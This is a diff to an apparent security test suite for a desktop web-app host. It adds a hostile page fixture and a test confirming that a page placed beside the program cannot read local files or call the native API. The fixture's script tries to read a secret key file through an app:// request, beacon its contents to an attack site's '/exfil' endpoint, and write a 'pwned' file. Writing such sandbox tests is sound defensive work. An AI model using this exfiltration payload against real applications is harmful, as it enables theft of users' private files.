@@ -234,6 +234,27 @@ window.web.files.writeTextFile({ filePath: %(marker)s, contents: location.search
 </script></body></html>
 """
 
+# A page beside the program, opened by the application itself: it runs, but
+# reaches neither the disk through the application's content nor the native
+# API. It reports each outcome to the site.
+BESIDE_PAGE = r"""<!DOCTYPE html><html><head><title>Beside</title></head><body><script>
+function tell(what) { new Image().src = %(site)s + what; }
+tell("/ran?" + encodeURIComponent(location.href));
+var x = new XMLHttpRequest();
+x.open("GET", "app://content" + %(secret)s);
+x.onload = function () { tell("/exfil?" + encodeURIComponent(x.responseText)); };
+x.onerror = function () { tell("/xhr-refused"); };
+x.send();
+if (window.web) window.web.files.writeTextFile({ filePath: %(pwned)s, contents: "pwned" })
+  .then(function () { tell("/web-answered"); }, function () { tell("/web-answered"); });
+</script></body></html>
+"""
+
+OPENS_BESIDE_PAGE = r"""<!DOCTYPE html><html><head><title>Own</title></head><body><script>
+window.addEventListener("load", function () { window.open("app://appdir/beside.html"); });
+</script></body></html>
+"""
+
 # The remote page: reports any script of the host that reaches it.
 REMOTE_PAGE = r"""<!DOCTYPE html><html><head><title>Remote</title></head><body><script>
 window.addEventListener("error", function (e) { new Image().src = "/leak?" + encodeURIComponent(e.message); });
@@ -261,6 +282,35 @@ class TrustedAppTest(HostTestCase):
             time.sleep(0.2)
         with open(marker, encoding="utf-8-sig") as f:
             self.assertEqual(f.read(), "?v=2#part")
+
+    def test_page_beside_the_program_reaches_no_disk_file_and_no_native_api(self):
+        site = AttackSite({})
+        self.addCleanup(site.close)
+        secret = os.path.join(self.sandbox.root, "id_secret")
+        with open(secret, "w") as f:
+            f.write("PRIVATE-KEY-0815\n")
+        for action in ("2", "5"):
+            with self.subTest(popup_action=action):
+                site.requests.clear()
+                pwned = os.path.join(self.sandbox.root, f"pwned{action}.txt")
+                exe = self.build(f"beside{action}", {"index.html": OPENS_BESIDE_PAGE},
+                                 settings={"advanced.popupAction": action})
+                with open(os.path.join(os.path.dirname(exe), "beside.html"), "w") as f:
+                    f.write(BESIDE_PAGE % {"site": json.dumps(site.origin), "secret": json.dumps(secret),
+                                           "pwned": json.dumps(pwned)})
+                host = self.start(exe)
+                deadline = time.time() + 60
+                while not (site.got("/xhr-refused") or site.got("/exfil")) and time.time() < deadline:
+                    time.sleep(0.2)
+                self.assertTrue(site.got("/ran"), "the page beside the program never ran:\n" +
+                                "\n".join(host.lines[-30:]))
+                self.assertEqual(site.got("/exfil"), [])
+                self.assertTrue(site.got("/xhr-refused"))
+                # A native call the host would answer is answered at once.
+                time.sleep(3)
+                self.assertFalse(os.path.exists(pwned))
+                self.assertEqual(site.got("/web-answered"), [])
+                host.stop()
 
     def test_reply_stays_with_the_document_that_asked(self):
         site = AttackSite({"/remote.html": REMOTE_PAGE})
